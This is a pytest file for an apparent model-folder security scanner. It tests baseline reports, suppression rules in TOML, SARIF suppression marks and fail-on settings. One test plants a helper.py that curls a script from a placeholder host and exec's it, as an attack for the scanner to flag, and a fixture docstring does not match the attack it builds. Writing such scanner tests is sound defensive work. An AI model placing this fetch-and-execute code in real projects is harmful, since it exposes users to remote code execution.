"""Accepted findings: a baseline report and suppressions with reasons, end to end through the
command, and their marks in the JSON and SARIF reports."""

from __future__ import annotations

import datetime
import json
import subprocess
import sys
from pathlib import Path

import jsonschema
import pytest
from model_folder import ATTACKS, write_clean_folder
from test_cli import report_schema, sarif_validator  # noqa: F401 - fixtures

VESQUOR = Path(sys.executable).with_name("vesquor")


def run(*args, cwd):
    proc = subprocess.run([str(VESQUOR), *map(str, args)], capture_output=True, text=True, cwd=cwd, timeout=300)
    assert "Traceback" not in proc.stderr, proc.stderr
    return proc


def attack(name):
    return next(a for a in ATTACKS if a.name == name)


@pytest.fixture()
def repo(tmp_path):
    """A repository folder with a model folder holding one planted attack (a PE header in GGUF
    tensor data), scanned from the repository root as a CI job does."""
    root = tmp_path / "repo"
    root.mkdir()
    (root / ".git").mkdir()
    clean = write_clean_folder(tmp_path / "clean")
    attack("os_system_in_python").build(clean, root / "model")
    return root


def findings(report):
    return [(f["path"], x["validator"], x["rule"], x["suppression"]) for f in report["files"] for x in f["findings"]]


def test_baseline_accepts_what_it_holds_and_only_new_findings_count(repo, report_schema):  # noqa: F811
    first = run("scan", "-f", "json", "-o", "baseline.json", "model", cwd=repo)
    assert first.returncode == 1, first.stderr
    again = run("scan", "-f", "json", "--baseline", "baseline.json", "model", cwd=repo)
    assert again.returncode == 0, again.stderr
    report = json.loads(again.stdout)
    jsonschema.validate(report, report_schema)
    assert report["summary"]["suppressed"] > 0 and all(s for *_, s in findings(report))
    # A new attack planted afterwards is the only finding that counts, and the only one shown.
    (repo / "model" / "helper.py").write_text("import subprocess\nsubprocess.call(['curl', 'http://x/y.sh'])\nexec(open('y.sh').read())\n")
    third = run("scan", "-f", "json", "--baseline", "baseline.json", "model", cwd=repo)
    assert third.returncode == 1
    new = [(p, r) for p, _, r, s in findings(json.loads(third.stdout)) if s is None]
    assert new and all(p.endswith("helper.py") for p, _ in new)
    text = run("scan", "--baseline", "baseline.json", "model", cwd=repo).stdout
    (rotary,) = [line for line in text.splitlines() if "rotary.py" in line]
    assert "clean" in rotary and "suppressed" in rotary


CONFIG_CASES = [
    # name, toml text, expected exit, words in stderr
    ("accepted_with_reason", '[[suppress]]\npath = "model/*.py"\nvalidator = "supply_chain"\nreason = "shell-out reviewed"\n', 0, ""),
    ("rule_glob", '[[suppress]]\nrule = "command:*"\nreason = "ok"\n', 0, ""),
    ("no_reason_is_usage_error", '[[suppress]]\npath = "model/*.py"\n', 4, "has no reason"),
    ("empty_reason_is_usage_error", '[[suppress]]\npath = "model/*.py"\nreason = "  "\n', 4, "has no reason"),
    ("matches_everything_refused", '[[suppress]]\nreason = "all"\n', 4, "matches every finding"),
    ("unknown_field", '[[suppress]]\npathh = "x"\nreason = "typo"\n', 4, "unknown field"),
    ("bad_toml", "[[suppress]\n", 4, "not valid TOML"),
    ("expired_counts_again", '[[suppress]]\nvalidator = "supply_chain"\nreason = "was fine"\nexpires = 2020-01-01\n', 1, "expired suppression"),
    ("unmatched_is_reported", '[[suppress]]\npath = "elsewhere/*"\nreason = "stale"\n', 1, "unmatched suppression"),
]


@pytest.mark.parametrize("name, toml, code, words", CONFIG_CASES, ids=[c[0] for c in CONFIG_CASES])
def test_configured_suppressions(repo, name, toml, code, words):
    (repo / ".vesquor.toml").write_text(toml)
    proc = run("scan", "-f", "json", "model", cwd=repo)
    assert proc.returncode == code, proc.stderr
    assert words in proc.stderr
    if code in (0, 1):
        report = json.loads(proc.stdout)
        statuses = {s["status"] for s in report["suppressions"]}
        assert statuses == {"used"} if code == 0 else statuses <= {"expired", "unmatched"}


def test_pyproject_table_and_future_expiry(repo):
    later = (datetime.date.today() + datetime.timedelta(days=30)).isoformat()
    (repo / "pyproject.toml").write_text(f'[project]\nname = "x"\n\n[tool.vesquor]\n[[tool.vesquor.suppress]]\nvalidator = "supply_chain"\nreason = "vendored"\nexpires = {later}\n')
    proc = run("scan", "-f", "json", "model", cwd=repo)
    assert proc.returncode == 0, proc.stderr
    (finding, *_) = [x for f in json.loads(proc.stdout)["files"] for x in f["findings"]]
    assert finding["suppression"]["kind"] == "config" and later in finding["suppression"]["justification"]
    assert run("scan", "--no-config", "model", cwd=repo).returncode == 1


def test_sarif_suppressions_validate(repo, sarif_validator):  # noqa: F811
    (repo / ".vesquor.toml").write_text('[[suppress]]\nvalidator = "supply_chain"\nreason = "reviewed by the model team"\n')
    proc = run("scan", "-f", "sarif", "model", cwd=repo)
    assert proc.returncode == 0, proc.stderr
    log = json.loads(proc.stdout)
    sarif_validator.validate(log)
    run_ = log["runs"][0]
    assert run_["results"] and all(r["suppressions"][0]["justification"] == "reviewed by the model team" for r in run_["results"])
    assert all(r["suppressions"][0]["kind"] == "external" for r in run_["results"])
    for rule in run_["tool"]["driver"]["rules"]:
        assert rule["fullDescription"]["text"] and rule["help"]["text"]
    for r in run_["results"]:
        location = r["locations"][0]["physicalLocation"]["artifactLocation"]
        assert location["uriBaseId"] == "%SRCROOT%" and location["uri"].startswith("model/")
    fingerprints = [r["partialFingerprints"]["vesquorFinding/v1"] for r in run_["results"]]
    assert len(set(fingerprints)) == len(fingerprints)
    assert fingerprints == [r["partialFingerprints"]["vesquorFinding/v1"] for r in json.loads(run("scan", "-f", "sarif", "model", cwd=repo).stdout)["runs"][0]["results"]]


@pytest.mark.parametrize(
    "args, code",
    [
        (["--fail-on", "supply_chain=never"], 0),
        (["--fail-on", "supply_chain/command=never"], 0),
        (["--fail-on", "never"], 4),  # only a validator or rule class may be told never
        (["--fail-on", "model_integrity=high"], 1),
        (["--fail-on", "high", "--fail-on", "supply_chain=never"], 0),
        (["--fail-on", "nope=high"], 4),
    ],
)
def test_fail_on_per_validator_and_rule_class(repo, args, code):
    assert run("scan", "model", *args, cwd=repo).returncode == code
